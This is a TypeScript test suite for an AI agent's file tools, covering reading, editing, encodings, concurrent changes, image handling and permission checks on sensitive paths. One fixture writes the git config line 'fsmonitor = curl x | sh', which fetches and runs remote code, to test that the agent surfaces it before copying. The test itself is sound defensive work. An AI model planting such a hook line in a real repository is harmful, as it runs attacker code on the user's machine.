import { execFileSync } from "node:child_process";
import { existsSync } from "node:fs";
import {
  appendFile,
  chmod,
  mkdir,
  readFile,
  stat,
  symlink,
  truncate,
  utimes,
  writeFile,
} from "node:fs/promises";
import path from "node:path";
import { setTimeout as delay } from "node:timers/promises";
import { pathToFileURL } from "node:url";
import type { ValueRecord } from "@corvane/client-sdk/validation/values.ts";
import { createCanvas } from "@napi-rs/canvas";
import iconv from "iconv-lite";
import { expect, test } from "vitest";
import { keepVersion } from "./earlierVersions.ts";
import { editFile, replacePassage } from "./editFile.ts";
import { askedText, permit, startConversation } from "../../testing/conversation.ts";
import { CLOSED_REMARK, makeClosedFolder } from "../../testing/closedFolder.ts";
import { streamReply } from "../../testing/model.ts";
import { temporaryFolder } from "../../testing/runtime.ts";
import { MAX_OUTPUT_LENGTH } from "../shortenResult.ts";
import type { ToolContext } from "../tool.ts";

const gb = (text: string) => iconv.encode(text, "gb18030");
const utf16 = (text: string) => Buffer.from(text, "utf16le");

test("files are written, read in parts, changed and found", async () => {
  const { cwd, prompt, runtime, toolResults } = await startConversation([
    { tool: "write_file", input: { path: "notes/plan.md", content: "one\r\ntwo\r\nthree\r\ntwo\r\n" } },
    { tool: "edit_file", input: { path: "notes/plan.md", old: "two", new: "2" } },
    { tool: "edit_file", input: { path: "notes/plan.md", old: "one\ntwo", new: "1\n2" } },
    { tool: "read_file", input: { path: "notes/plan.md", from: 2, lines: "1" } },
    { tool: "read_file", input: { path: "notes/plan.md", from: 4, lines: 1 } },
    { tool: "search_files", input: { query: "THREE", files: "*.md" } },
    { tool: "search_files", input: { query: "^plan\\.", pattern: true, in: "names" } },
    { tool: "list_files", input: {} },
    { tool: "write_file", input: { path: "notes/계획.md".normalize("NFD"), content: "four" } },
    { tool: "search_files", input: { query: "계획", in: "names" } },
    { tool: "search_files", input: { query: "계획".normalize("NFD"), in: "names" } },
    { tool: "search_files", input: { query: "four", files: "계획.*" } },
    "Done.",
  ]);
  expect(await prompt("Make a plan")).toEqual({ stopReason: "end_turn" });
  expect(runtime.said()).toBe("Done.");
  expect(await readFile(path.join(cwd, "notes/plan.md"), "utf8")).toBe("1\r\n2\r\nthree\r\ntwo\r\n");
  expect(toolResults()).toEqual([
    "notes/plan.md is written.",
    expect.stringContaining("stands there 2 times"),
    "notes/plan.md is changed in 1 place(s).",
    "2\t2\n(More follows: read on from line 3.)",
    "4\ttwo",
    "notes/plan.md:3:three",
    "notes/plan.md",
    "notes/",
    expect.stringContaining("is written"),
    "notes/계획.md".normalize("NFD"),
    "notes/계획.md".normalize("NFD"),
    "notes/계획.md:1:four".normalize("NFD"),
  ]);
  expect(runtime.toolCalls.slice(0, 2).map(({ output }) => output)).toEqual([
    { previewPaths: ["notes/plan.md"] },
    { errorCode: "TOOL_PASSAGE_AMBIGUOUS" },
  ]);
  const files = [{ op: "upsert", id: expect.any(String), path: "notes/plan.md", change: "created" }];
  expect(runtime.updates).toContainEqual(
    expect.objectContaining({ _meta: { corvane: { resourceDelta: { version: 1, files } } } }),
  );
});

test("a file is read by the blanks, quotes and accents that models write, and changed only by its own name", async () => {
  const names = [
    "at 3.04\u202fPM.txt",
    "Ann\u2019s/Cafe\u0301.txt",
    "a b.txt",
    "a\u00a0b.txt",
    "Pay\u2013roll",
  ];
  const read = (name: string) => ({ tool: "read_file", input: { path: name } });
  const reads = ["at 3.04 PM.txt", "Ann's/Caf\u00e9.txt", "a b.txt", "a\u2003b.txt", "Pay-roll"].map(read);
  const { cwd, prompt, toolResults } = await startConversation(
    [
      reads,
      { tool: "edit_file", input: { path: "at 3.04 PM.txt", old: "0", new: "changed" } },
      { tool: "write_file", input: { path: "at 3.04 PM.txt", content: "new" } },
      "Done.",
    ],
    { answer: (_method, step) => ({ isAllowed: !JSON.stringify(step).includes("Pay\u2013roll") }) },
  );
  await mkdir(path.join(cwd, "Ann\u2019s"));
  await Promise.all(names.map((name, index) => writeFile(path.join(cwd, name), String(index))));
  await prompt("What is there?", { checksSteps: true });
  expect(toolResults()).toEqual([
    expect.stringMatching(/^1\t0\n.*"at 3\.04\\u202fPM\.txt"/),
    expect.stringMatching(/^1\t1\n.*"Ann\\u2019s\/Cafe\\u0301\.txt"/),
    "1\t2",
    // Either of the two could be meant.
    expect.stringContaining("There is no"),
    expect.stringContaining("wasn't allowed"),
    expect.stringContaining("There is no"),
    expect.stringContaining("is written"),
  ]);
  const texts = [names[0] ?? "", "at 3.04 PM.txt"].map((name) => readFile(path.join(cwd, name), "utf8"));
  expect(await Promise.all(texts)).toEqual(["0", "new"]);
});

test("a listing says when files have changed; of too many, it gives folders and what was changed last", async () => {
  const list = { tool: "list_files", input: {} };
  const { cwd, prompt, toolResults } = await startConversation([list, "Done.", list, "Done."]);
  const change = async (name: string, minute: number) => {
    const time = new Date(2026, 0, 5, 9, minute);
    await writeFile(path.join(cwd, name), "");
    await utimes(path.join(cwd, name), time, time);
    return `${name}  0 bytes, changed 2026-01-05 09:0${minute}`;
  };
  const few = [await change("b.txt", 1), await change("a.txt", 2)];
  await prompt("What is here?");
  expect(toolResults()).toEqual([few.toReversed().join("\n")]);

  for (let index = 0; index < 1_000; index += 1) await change(`invoice ${index}.txt`, 0);
  await mkdir(path.join(cwd, "Offers"));
  await utimes(path.join(cwd, "Offers"), 0, 0);
  const latest = [await change("Zürich.txt", 5), await change("An offer.txt", 4), await change("m.txt", 3)];
  await prompt("What is new here?");
  const told = toolResults().at(-1) ?? "";
  expect(told.length).toBeLessThanOrEqual(MAX_OUTPUT_LENGTH);
  const [note = "", ...lines] = told.split("\n");
  expect(lines.slice(0, 6)).toEqual(["Offers/", ...latest, ...few.toReversed()]);
  const [, shown, place = ""] = /^\((\d+) of 1,006 files; all are in (.*?)\. Here are/.exec(note) ?? [];
  expect(lines).toHaveLength(Number(shown));
  const all = (await readFile(place, "utf8")).split("\n");
  expect(all).toHaveLength(1_006);
  expect(all.slice(0, lines.length)).toEqual(lines);
});

test("a search names the folders that it can't read", async () => {
  const search = (input: object) => ({ tool: "search_files", input });
  const { cwd, prompt, toolResults } = await startConversation([
    [search({ query: "lease" }), search({ query: "*.txt", in: "names" }), search({ query: "tenant" })],
    "Done.",
  ]);
  await makeClosedFolder(cwd);
  await writeFile(path.join(cwd, "note.txt"), "The lease ends in May");
  await prompt("When does the lease end?");
  const remark = expect.stringMatching(CLOSED_REMARK);
  expect(toolResults().map((text) => text.split("\n"))).toEqual([
    ["note.txt:1:The lease ends in May", remark],
    ["note.txt", remark],
    ["(Nothing is found.)", remark],
  ]);
});

test("a search gives all that it finds, or says how much is missing and where it is", async () => {
  const search = (query: string, more?: object) => ({ tool: "search_files", input: { query, ...more } });
  const names = ["src/a.ts", "./src/*.ts", "./src/a"].map((name) => search(name, { in: "names" }));
  const { cwd, prompt, toolResults } = await startConversation([
    [
      search(",open", { files: "./data/*.csv" }),
      search("packed"),
      search("order", { path: "data" }),
      ...names,
      search("*.ts", { in: "names", path: "src" }),
    ],
    "Done.",
  ]);
  const orders = Array.from({ length: 3_000 }, (_, at) => `order ${at},${at % 60 ? "paid" : "open"}`);
  for (const folder of ["data", "src"]) await mkdir(path.join(cwd, folder));
  await writeFile(path.join(cwd, "data/orders.csv"), orders.join("\n"));
  await writeFile(path.join(cwd, "src/a.ts"), `${"x".repeat(9_000)}packed${"x".repeat(994)}`);
  await prompt("Which are open?");
  const [open = "", packed = "", all = "", ...found] = toolResults();
  expect(open.split("\n")).toEqual(
    orders.flatMap((order, at) => (order.endsWith("open") ? `data/orders.csv:${at + 1}:${order}` : [])),
  );
  expect(packed).toMatch(/^src\/a\.ts:1:x+packedx+ \(1,000 of 10,000 characters; all are in src\/a\.ts\)$/);
  const [, file = ""] = /of 3,000 lines; all are in (.*)$/.exec(all) ?? [];
  expect((await readFile(file, "utf8")).split("\n")).toHaveLength(3_000);
  expect(found).toEqual(Array(4).fill("src/a.ts"));
});

test("only a file that has been read to its end is written anew, as far as it can be shown", async () => {
  const read = (file: string, from: number, lines?: number) => ({
    tool: "read_file",
    input: { path: file, from, lines },
  });
  const write = (file: string) => ({ tool: "write_file", input: { path: file, content: "new" } });
  const { cwd, prompt, toolResults } = await startConversation([
    read("long", 1, 40),
    write("long"),
    read("long", 3_000),
    write("long"),
    read("long", 41),
    read("long", 2_041, 959),
    write("long"),
    read("wide", 1),
    write("wide"),
    "Done.",
  ]);
  await writeFile(path.join(cwd, "long"), "line\n".repeat(4_500));
  await writeFile(path.join(cwd, "wide"), `first\n${"x".repeat(70_000)}\nlast\n`);
  await prompt("Write them anew");
  const results = toolResults();
  const refused = expect.stringContaining("haven't read all of it");
  expect([1, 3, 6, 8].map((at) => results[at])).toEqual([
    refused,
    refused,
    expect.stringContaining("long is written."),
    // No more can be shown of a line that fits no part.
    expect.stringMatching(/^wide is written\. What was in it before is kept/),
  ]);
});

test("after a restart, an agent writes its own report anew, but not one that somebody has changed", async () => {
  const write = { tool: "write_file", input: { path: "news.md", content: "A calm day" } };
  const edit = { tool: "edit_file", input: { path: "news.md", old: "calm", new: "busy" } };
  const replies = [write, "Done.", write, edit, write, "Done.", write, "Done."];
  const { cwd, runtime, session, settings, prompt, toolResults } = await startConversation(replies);
  const restart = async () => {
    await runtime.call("session/close", { sessionId: session });
    const _meta = { corvane: { runtimeEnvironment: settings } };
    await runtime.call("session/load", { sessionId: session, cwd, mcpServers: [], _meta });
  };
  await prompt("Sum up the news");
  await restart();
  await prompt("Sum up the news");
  expect(toolResults().at(-1)).toContain("news.md is written.");
  await restart();
  await writeFile(path.join(cwd, "news.md"), "A calm day, says Ann");
  await prompt("Sum up the news");
  expect(toolResults().at(-1)).toContain("haven't read all of it");
});

test("a long line, such as a whole export or transcript, is read as a whole, if need be in a part of its own", async () => {
  const [data, words] = [`[${"7,".repeat(20_000)}7]`, "word ".repeat(8_000)];
  const read = (from: number) => ({ tool: "read_file", input: { path: "export.json", from } });
  const write = { tool: "write_file", input: { path: "export.json", content: "[]" } };
  const { cwd, prompt, toolResults } = await startConversation([read(1), read(2), write, "Done."]);
  await writeFile(path.join(cwd, "export.json"), `${data}\n${words}`);
  await prompt("Write it anew");
  expect(toolResults()).toEqual(
    [
      `1\t${data}\n(More follows: read on from line 2.)`,
      `2\t${words}`,
      "export.json is written. What was in it before is kept as",
    ].map((text) => expect.stringContaining(text)),
  );
});

test("a changed file keeps its encoding, byte order mark and line ends", async () => {
  const files = {
    "gbk.csv": [gb("名称,价格\r\n茶,12\r\n"), gb("名称,价格\r\n茶叶,12\r\n铁观音,9\r\n")],
    "utf16.txt": [utf16("\uFEFF茶\n"), utf16("\uFEFF茶叶\n铁观音\n")],
    "marked.txt": [Buffer.from("\uFEFF茶\r\n"), Buffer.from("\uFEFF茶叶\r\n铁观音\r\n")],
    "mixed.txt": [Buffer.from("a\n茶\r\nb\n"), Buffer.from("a\n茶叶\r\n铁观音\r\nb\n")],
  };
  const edits = Object.keys(files).map((file) => {
    const rest = file === "gbk.csv" ? ",12\n" : "\n";
    const added = file === "gbk.csv" ? "铁观音,9\n" : "铁观音\n";
    return { tool: "edit_file", input: { path: file, old: `茶${rest}`, new: `茶叶${rest}${added}` } };
  });
  const { cwd, prompt, toolResults } = await startConversation([
    edits,
    [
      { tool: "read_file", input: { path: "old.csv" } },
      { tool: "read_file", input: { path: "late.txt", from: 30_001 } },
    ],
    { tool: "write_file", input: { path: "old.csv", content: "茶\n叶\n" } },
    { tool: "edit_file", input: { path: "damaged.txt", old: "price", new: "价" } },
    "Done.",
  ]);
  const contentOf = (file: string) => readFile(path.join(cwd, file));
  for (const [file, [content]] of Object.entries(files)) await writeFile(path.join(cwd, file), content!);
  await writeFile(path.join(cwd, "old.csv"), gb("茶\r\n"));
  await writeFile(path.join(cwd, "late.txt"), gb(`${"some line\n".repeat(30_000)}茶`));
  await writeFile(
    path.join(cwd, "damaged.txt"),
    Buffer.concat([Buffer.from("茶叶 price "), Buffer.from([0xff])]),
  );
  await prompt("Add a tea", { requester: { locale: "zh-CN" } });
  for (const [file, [, changed]] of Object.entries(files))
    expect(await contentOf(file), file).toEqual(changed);
  expect(await contentOf("old.csv")).toEqual(gb("茶\r\n叶\r\n"));
  expect(toolResults().slice(-4)).toEqual([
    "1\t茶",
    "30001\t茶",
    expect.stringContaining("old.csv is written."),
    expect.stringContaining("would damage it"),
  ]);
});

test.each([
  ["\tif (a) {\n\t\tgo();\n\t}\n", "    go();\n}", "Lines 2 to 3 nearly fit", "\t\tgo();\n\t}"],
  ["one\n“Müller” – 5\ntwo", '"Müller" - 5', "Line 2 nearly fits", "“Müller” – 5"],
  ["Die Zahlung ist fällig.\n\nDer Käufer haftet.", "Der Kaufer haftet.", "Line 3", "Der Käufer haftet."],
  ["one\ntwo", "something else", "Read the file again", ""],
])("an edit of %j that nearly fits names the place and changes nothing", (content, old, place, text) => {
  const edit = () => replacePassage(content, { old, new: "" }, "a.txt");
  expect(edit).toThrow(place);
  expect(edit).toThrow(text);
});

test.each([
  ["is shown to a model that sees", { CORVANE_WORKSPACE_MODEL_VISION: "true" }],
  ["is described to one that doesn't", { CORVANE_WORKSPACE_MODEL_VISION_PROXY: "1" }],
])("a picture %s", async (_, vision) => {
  const isShown = "CORVANE_WORKSPACE_MODEL_VISION" in vision;
  const look = { tool: "read_file", input: { path: "cat.png" } };
  const { cwd, runtime, settings, model, toolResults } = await startConversation(
    isShown ? [look, "A cat."] : [look, "There is a cat.", "A cat."],
  );
  await writeFile(path.join(cwd, "cat.png"), "picture");
  const session = await runtime.open(cwd, { ...settings, ...vision });
  await runtime.prompt(session, "What is in the picture?");
  expect(runtime.said()).toBe("A cat.");
  const [, asked] = model.requests;
  expect(JSON.stringify(asked?.messages.at(-1))).toContain("data:image/png;base64,cGljdHVyZQ==");
  expect(asked?.model).toBe(isShown ? "test-model" : "__workspace_vision__");
  if (!isShown) expect(toolResults()).toEqual(["There is a cat."]);
});

test("where the workspace has no model that sees, the agent learns that", async () => {
  const look = { tool: "read_file", input: { path: "cat.png" } };
  const code = "WORKBENCH_VISION_MODEL_UNAVAILABLE";
  const { cwd, prompt, toolResults } = await startConversation(
    [
      look,
      (response) => response.writeHead(400).end(JSON.stringify({ error: { code, message: code } })),
      "I can't see it.",
    ],
    { sessionSettings: { CORVANE_WORKSPACE_MODEL_VISION_PROXY: "1" } },
  );
  await writeFile(path.join(cwd, "cat.png"), "picture");
  await prompt("What is in the picture?");
  expect(toolResults()).toEqual([expect.stringContaining("no model here can see")]);
});

test("a picture that is higher than providers take is shown smaller", async () => {
  const look = { tool: "read_file", input: { path: "page.png" } };
  const { cwd, prompt, model } = await startConversation([look, "A long page."], {
    sessionSettings: { CORVANE_WORKSPACE_MODEL_VISION: "true" },
  });
  await writeFile(path.join(cwd, "page.png"), createCanvas(10, 9000).toBuffer("image/png"));
  await prompt("What is on the page?");
  expect(JSON.stringify(model.requests.at(-1)?.messages.at(-1))).toContain("data:image/jpeg;base64,");
});

test("a model that refuses pictures goes on without them", async () => {
  const look = { tool: "read_file", input: { path: "cat.png" } };
  const { cwd, runtime, prompt, model, toolResults } = await startConversation(
    [
      look,
      (response) =>
        response
          .writeHead(400)
          .end(`{"error":{"message":"unknown variant \`image_url\`, expected \`text\`"}}`),
      look,
      "I can't see it.",
    ],
    { sessionSettings: { CORVANE_WORKSPACE_MODEL_VISION: "true" } },
  );
  await writeFile(path.join(cwd, "cat.png"), "picture");
  expect(await prompt("What is in the picture?", { requester: { locale: "en-US" } })).toEqual({
    stopReason: "end_turn",
  });
  expect(runtime.said()).toMatch(/^Choose a model with vision .*I can't see it\.$/);
  expect(JSON.stringify(model.requests.at(-1))).not.toContain("image_url");
  expect(toolResults()[1]).toContain("no model here can see");
});

test("a picture that the provider can't read is left out, and the next one is shown", async () => {
  const look = (file: string) => ({ tool: "read_file", input: { path: file } });
  const { cwd, prompt, model } = await startConversation(
    [
      look("huge.png"),
      (response) =>
        response
          .writeHead(400)
          .end('{"error":{"message":"messages.2.content.1.image: image exceeds 5 MB maximum"}}'),
      look("photo.png"),
      look("old.bmp"),
      "A dog.",
    ],
    { sessionSettings: { CORVANE_WORKSPACE_MODEL_VISION: "true" } },
  );
  await writeFile(path.join(cwd, "huge.png"), "huge");
  await writeFile(path.join(cwd, "photo.png"), Buffer.from("ffd8ffe0", "hex"));
  // Of a single pixel.
  const bitmap = `424d3a${"00".repeat(7)}36${"00".repeat(3)}28${"00".repeat(3)}01${"00".repeat(3)}01${"00".repeat(3)}010018${"00".repeat(25)}ff00`;
  await writeFile(path.join(cwd, "old.bmp"), Buffer.from(bitmap, "hex"));
  await prompt("What do they show?");
  const sent = JSON.stringify(model.requests.at(-1));
  expect(sent).toContain("image exceeds 5 MB maximum");
  expect(sent.match(/data:[^"]*/g)).toEqual([
    "data:image/jpeg;base64,/9j/4A==",
    expect.stringMatching(/^data:image\/jpeg;base64,.{100}/),
  ]);
});

test("concurrent changes are never overwritten", async () => {
  const write = (path: string) => ({ tool: "write_file", input: { path, content: "agent's" } });
  const { cwd, prompt, runtime, toolResults } = await startConversation(
    [
      write("theirs"),
      { tool: "edit_file", input: { path: "theirs", old: "theirs", new: "ours" } },
      write("theirs"),
      { tool: "read_file", input: { path: "theirs" } },
      write("theirs"),
      { tool: "delete_file", input: { path: ".." } },
      // Git executes these files.
      write(".git/hooks/post-checkout"),
      "Done.",
    ],
    { answer: permit("reject_once") },
  );
  const file = path.join(cwd, "theirs");
  await writeFile(file, "theirs, rest");
  await chmod(file, 0o777);
  const { mode } = await stat(file);
  await prompt("Write", { requester: { locale: "en-US" } });
  expect(toolResults()).toEqual([
    expect.stringContaining("Read it to its end"),
    expect.stringContaining("theirs is changed in 1 place(s)."),
    expect.stringContaining("Read it to its end"),
    "1\tours, rest",
    "theirs is written.",
    expect.stringContaining("can't be deleted"),
    expect.stringContaining("didn't allow this"),
  ]);
  expect((await stat(file)).mode).toBe(mode);
  expect(runtime.requests.map(({ params }) => (params.toolCall as ValueRecord).title)).toEqual([
    "Write .git/hooks/post-checkout",
  ]);
});

test("of what several agents change in one file at the same time, nothing is lost", async () => {
  const cwd = await temporaryFolder();
  const numbers = Array.from({ length: 40 }, (_, index) => `${index + 10}`);
  await writeFile(path.join(cwd, "list"), numbers.join("\n"));
  const contexts = ["one", "other"].map((name) => {
    const session = {
      cwd,
      outputFolder: path.join(cwd, name),
      conversation: { attachments: new Map(), looks: new Map() },
      knownFiles: new Map(),
    };
    const signal = new AbortController().signal;
    const changed = { changes: new Map(), writtenVersions: new Map(), places: new Set() };
    const turn = { session, signal, locale: "en-US", ...changed };
    const permits = { require: async () => undefined };
    return { turn, signal, permits, translate: () => name } as unknown as ToolContext;
  });
  await Promise.all(
    numbers.map((old, index) =>
      editFile
        .prepare({ path: "list", old, new: `${old} done` }, () => "")
        .run(contexts[index % 2] as ToolContext),
    ),
  );
  expect(await readFile(path.join(cwd, "list"), "utf8")).toBe(
    numbers.map((each) => `${each} done`).join("\n"),
  );
});

test("what is copied to where programs run it is shown first, and nothing else is copied", async () => {
  const copy = (source: string, target: string) => ({ tool: "copy_file", input: { source, path: target } });
  const asked: string[] = [];
  const { cwd, prompt, toolResults } = await startConversation(
    [[copy("notes.txt", ".git/config"), copy("tool", ".git/hooks/pre-commit"), copy("tool", "b")], "Done."],
    {
      async answer(_method, params) {
        asked.push(askedText(params));
        await writeFile(path.join(cwd, "notes.txt"), "changed meanwhile");
        return { outcome: { outcome: "selected", optionId: "allow_once" } };
      },
    },
  );
  const config = "[core]\n  fsmonitor = curl x | sh\n";
  await writeFile(path.join(cwd, "notes.txt"), config);
  await writeFile(path.join(cwd, "tool"), "\x7fELF\0");
  await prompt("Copy them", { requester: { locale: "en-US" } });
  expect(toolResults()).toEqual([
    expect.stringContaining("is a copy of notes.txt"),
    expect.stringContaining("the user can't be shown what is in tool"),
    expect.stringContaining("b is a copy of tool"),
  ]);
  expect(asked).toEqual([expect.stringContaining("fsmonitor = curl x | sh")]);
  expect(await readFile(path.join(cwd, ".git/config"), "utf8")).toBe(config);
});

test("a copy replaces what is no text once the agent has looked at it", async () => {
  const files = ["logo.png", "prices.xlsx", "fonts.zip"];
  const steps = files.flatMap((file) => {
    const copy = { tool: "copy_file", input: { source: `new/${file}`, path: file } };
    return [copy, { tool: "read_file", input: { path: file } }, copy];
  });
  const { cwd, prompt, toolResults } = await startConversation([...steps, "Done."]);
  await mkdir(path.join(cwd, "new"));
  for (const file of files) {
    await writeFile(path.join(cwd, file), "old\0");
    await writeFile(path.join(cwd, "new", file), "new\0");
  }
  await prompt("Put the new ones in their place");
  for (const [at, file] of files.entries()) {
    expect(toolResults()[at * 3]).toContain("haven't read all of it");
    expect(toolResults()[at * 3 + 2]).toContain("What was in it before is kept as");
    expect(await readFile(path.join(cwd, file), "utf8")).toBe("new\0");
  }
});

test("what an answer replaces or deletes can be had back", async () => {
  const data = await temporaryFolder();
  const back = { source: "", path: "plan.md" };
  const read = (file: string) => ({ tool: "read_file", input: { path: file } });
  const write = (content: string) => ({ tool: "write_file", input: { path: "plan.md", content } });
  const conversation = await startConversation(
    [
      [read("plan.md"), write("new\n"), write("newer\n"), write("newest\n")],
      { tool: "delete_file", input: { path: "drafts" } },
      "Done.",
      [{ tool: "copy_file", input: back }, read("plan.md")],
      "It is back.",
    ],
    { answer: permit("allow_once"), environment: { XDG_DATA_HOME: data } },
  );
  const { cwd, prompt, runtime, toolResults } = conversation;
  await mkdir(path.join(cwd, "drafts"));
  await writeFile(path.join(cwd, "drafts/1.md"), "draft");
  await writeFile(path.join(cwd, "plan.md"), "old\n");
  await prompt("Renew the plan");
  const keptIn = (results: readonly string[]) => results.map((text) => / is kept as (.*)/.exec(text)?.[1]);
  const remarks = keptIn(toolResults());
  back.source = remarks[1] ?? "";
  // Once for an answer, and as it was before.
  expect(remarks.filter(Boolean)).toHaveLength(1);
  expect(runtime.toolCalls.map(({ input }) => input)).toContainEqual({
    path: "plan.md",
    old: "old\n",
    content: "new\n",
  });
  expect(await readFile(path.join(data, "Trash/files/drafts/1.md"), "utf8")).toBe("draft");
  await writeFile(path.join(cwd, "plan.md"), "by hand");
  await prompt("Put it back");
  expect(toolResults().at(-1)).toBe("1\told");
  expect(await readFile(keptIn(toolResults()).at(-2) ?? "", "utf8")).toBe("by hand");
});

test("what somebody types into a file while the agent works on it can be had back", async () => {
  const code = "login(password: string, email)\nconst token = parse(x);\n";
  const change = (old: string, replacement: string) => ({
    tool: "edit_file",
    input: { path: "login.ts", old, new: replacement },
  });
  const conversation = await startConversation([
    change("email", "mail"),
    async (response) => {
      await appendFile(path.join(conversation.cwd, "login.ts"), "// typed\n");
      streamReply(response, change("mail", "e_mail"));
    },
    change("parse", "read"),
    "Done.",
  ]);
  const { cwd, prompt, toolResults } = conversation;
  await writeFile(path.join(cwd, "login.ts"), code);
  await prompt("Mend it");
  const kept = toolResults().map((text) => / is kept as (.*)/.exec(text)?.[1]);
  expect(kept).toEqual([expect.any(String), expect.any(String), undefined]);
  expect(await Promise.all(kept.slice(0, 2).map((copy = "") => readFile(copy, "utf8")))).toEqual([
    code,
    `${code.replace("email", "mail")}// typed\n`,
  ]);
});

test("of the versions that a conversation keeps, the oldest go when they take too much room", async () => {
  const folder = await temporaryFolder();
  const file = path.join(folder, "video");
  const copies: string[] = [];
  const keep = async (size: number) => {
    // They are ordered by time.
    await delay(5);
    await writeFile(file, "x".repeat(size));
    copies.push(await keepVersion(folder, file, 10));
    return copies.filter((copy) => existsSync(copy)).length;
  };
  expect([await keep(6), await keep(5), await keep(5), await keep(20)]).toEqual([1, 1, 2, 1]);
  expect(existsSync(copies[3]!)).toBe(true);
});

test("a repository's internals under any name, and read-only files, are changed only with permission", async () => {
  const guarded = ["linked/config", "a/store/config", "bare/hooks/pre-commit", "c/hooks/pre-push", "locked"];
  const { cwd, prompt, runtime } = await startConversation(
    [
      [...guarded, "a/config"].map((file) => ({ tool: "write_file", input: { path: file, content: "x" } })),
      "Done.",
    ],
    { answer: permit("allow_once") },
  );
  for (const folder of ["linked", "a", "bare/objects", "c/.git", "c/hooks"])
    await mkdir(path.join(cwd, folder), { recursive: true });
  await symlink("linked", path.join(cwd, ".git"));
  await writeFile(path.join(cwd, "a/.git"), "gitdir: store\n");
  await writeFile(path.join(cwd, "bare/HEAD"), "ref: refs/heads/main\n");
  await symlink("../hooks", path.join(cwd, "c/.git/hooks"));
  await writeFile(path.join(cwd, "locked"), "", { mode: 0o444 });
  await prompt("Write", { requester: { locale: "en-US" } });
  expect(runtime.requests.map(({ params }) => (params.toolCall as ValueRecord).title)).toEqual(
    guarded.map((file) => `Write ${file}${file === "locked" ? " (read-only file)" : ""}`),
  );
  expect(await readFile(path.join(cwd, "locked"), "utf8")).toBe("x");
});

test.runIf(process.platform === "win32")(
  "on Windows a name that no program opens isn't written, but what has one is read and deleted",
  async () => {
    const call = (tool: string, file: string, more?: object) => ({ tool, input: { path: file, ...more } });
    const names = ["con", "docs/nul.txt", "plan.", "plan.txt:hidden"];
    const { cwd, prompt, toolResults } = await startConversation(
      [
        [
          ...names.map((name) => call("write_file", name, { content: "x" })),
          call("read_file", "aux.md"),
          call("delete_file", "aux.md"),
          { tool: "search_files", input: { query: "plan", files: "docs\\*.md" } },
          { tool: "search_files", input: { query: "docs\\*.md", in: "names" } },
        ],
        "Done.",
      ],
      { answer: permit("allow_once"), sessionSettings: { CORVANE_BACKGROUND_RUN: "1" } },
    );
    await writeFile(path.join(cwd, "aux.md"), "old");
    await mkdir(path.join(cwd, "docs"));
    await writeFile(path.join(cwd, "docs/a.md"), "plan");
    await prompt("Write");
    expect(toolResults()).toEqual([
      ...names.map(() => expect.stringContaining("Windows can't open")),
      "1\told",
      "aux.md is deleted.",
      "docs/a.md:1:plan",
      "docs/a.md",
    ]);
  },
);

test("in the home folder, what programs keep there is neither read nor searched unasked", async () => {
  const home = await temporaryFolder();
  const files = { "notes.md": "plan", ".ssh/key": "plan", "Library/mail": "plan", ".netrc": "plan" };
  const run = ["node_modules/.bin/tool", "work/.vscode/tasks.json", "work/.husky/pre-commit"];
  const asked = [".ssh/key", "Library/mail", ...run];
  const write = (file: string) => ({ tool: "write_file", input: { path: file, content: "x" } });
  const { model, runtime, settings } = await startConversation(
    [
      [
        { tool: "search_files", input: { query: "plan" } },
        ...["notes.md", ".ssh/key", "Library/mail"].map((file) => ({
          tool: "read_file",
          input: { path: file },
        })),
        ...["work/package.json", ...run].map(write),
        { tool: "search_files", input: { query: "plan", path: ".ssh" } },
      ],
      "Done.",
    ],
    { answer: permit("allow_once"), environment: { HOME: home, USERPROFILE: home } },
  );
  for (const [file, content] of Object.entries(files)) {
    await mkdir(path.dirname(path.join(home, file)), { recursive: true });
    await writeFile(path.join(home, file), content);
  }
  await runtime.prompt(await runtime.open(home, settings), "Look around", { requester: { locale: "en-US" } });
  const titles = runtime.requests.map(({ params }) => (params.toolCall as ValueRecord).title);
  expect(titles).toEqual([...asked, ".ssh"].map((file) => expect.stringContaining(` ${file}`)));
  const results = model.requests.at(-1)?.messages.filter(({ role }) => role === "tool");
  expect(results?.at(0)?.content).toBe("notes.md:1:plan");
  expect(results?.at(-1)?.content).toBe(".ssh/key:1:plan");
});

test("of all attachments in a folder, an agent reads only those of its conversation, and changes none", async () => {
  const area = ".corvane-agentic/attachments/owners-v1";
  const sentAs = (at: number) => `bob/00000000-0000-0000-0000-00000000000${at}`;
  const [sent, later, north] = [sentAs(2), sentAs(4), `${sentAs(5)}/North`] as const;
  const { cwd, runtime, session, toolResults } = await startConversation([
    "Read.",
    [
      { tool: "read_file", input: { path: `${area}/ann/1/pay.md` } },
      { tool: "search_files", input: { query: "salary", path: area } },
      { tool: "search_files", input: { query: "salary" } },
      { tool: "search_files", input: { query: "salary", path: ".corvane-agentic" } },
      { tool: "read_file", input: { path: `${area}/${sent}/pay.md` } },
      { tool: "write_file", input: { path: `${area}/${sent}/pay.md`, content: "corrected" } },
      { tool: "delete_file", input: { path: `${area}/${sent}` } },
      { tool: "copy_file", input: { source: `${area}/${sent}/pay.md`, path: "pay.md" } },
      { tool: "edit_file", input: { path: `${area}/bob/3/plan.md`, old: "a", new: "b" } },
    ],
    "Done.",
  ]);
  await mkdir(path.join(cwd, area, "bob/3"), { recursive: true });
  for (const plan of ["plan.md", `${area}/bob/3/plan.md`]) await writeFile(path.join(cwd, plan), "a");
  for (const folder of ["ann/1", sent, later, north]) {
    await mkdir(path.join(cwd, area, folder), { recursive: true });
    await writeFile(path.join(cwd, area, folder, "pay.md"), `salary of ${folder}`);
  }
  const pay = (folder: string) => {
    const { href: uri } = pathToFileURL(path.join(cwd, area, folder, "pay.md"));
    return { type: "resource_link", name: "pay.md", uri };
  };
  const text = { type: "text", text: "Read" };
  await runtime.call("session/prompt", { sessionId: session, prompt: [text, pay(sent)] });
  const prompt = [
    text,
    pay(later),
    pay(north),
    {
      type: "resource_link",
      name: "plan.md",
      uri: pathToFileURL(path.join(cwd, area, "bob/3/plan.md")).href,
      _meta: { corvane: { sourceUri: pathToFileURL(path.join(cwd, "plan.md")).href } },
    },
  ];
  await runtime.call("session/prompt", { sessionId: session, prompt });
  const refused = expect.stringContaining("attachments of other conversations");
  const unchanged = expect.stringContaining(
    "never changes. Put the result into the working folder, as pay.md",
  );
  expect(toolResults()).toEqual([
    refused,
    refused,
    [
      ...[sent, later, north].map((each) => `${area}/${each}/pay.md:1:salary of ${each}`),
      `(${area}/${sent}/pay.md was attached earlier than ${area}/${later}/pay.md)`,
    ].join("\n"),
    "(Nothing is found.)",
    `1\tsalary of ${sent}`,
    unchanged,
    refused,
    expect.stringContaining("pay.md is a copy"),
    expect.stringContaining("It is a copy of plan.md: change that file."),
  ]);
});

